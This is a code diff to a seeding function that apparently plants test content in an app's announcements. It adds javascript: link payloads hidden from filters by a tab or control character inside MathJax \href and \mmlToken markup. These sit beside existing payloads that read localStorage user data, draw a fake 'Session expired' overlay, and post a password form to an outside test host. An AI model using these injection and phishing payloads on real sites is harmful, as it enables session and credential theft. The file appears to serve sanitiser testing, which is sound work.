@@ -350,6 +350,10 @@ function seedCommunication(db: Db, today: string): void {
       campus_id: 2, title: 'Exam Week $\\href{javascript:window.demoTitleLinkRan=true}{\\text{Timetable}}$', created_at: text(-2),
       description:
         '<p>See the $\\href{javascript:window.demoTexLinkRan=localStorage.getItem(\'user\')}{\\text{exam timetable}}$.</p>' +
+        // Schemes the browser reads as javascript: though they are not written so (a tab, a control character).
+        '<p>Rooms: $\\href{java\tscript:window.demoTabLinkRan=true}{\\text{room plan}}$, ' +
+        '$\\href{\u0001javascript:window.demoControlLinkRan=true}{\\text{seat list}}$, ' +
+        '$\\mmlToken{mi}[href="java\tscript:window.demoTokenLinkRan=true"]{R}$.</p>' +
         '<p>$\\style{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#c00}{\\text{Session expired}}$ ' +
         '$\\class{fixed-full bg-negative}{x} + \\cssId{q-app}{y}$</p>' +
         '<form action="https://elsewhere.test/collect"><input type="password" name="password" placeholder="Confirm your password"><button>Confirm</button></form>' +
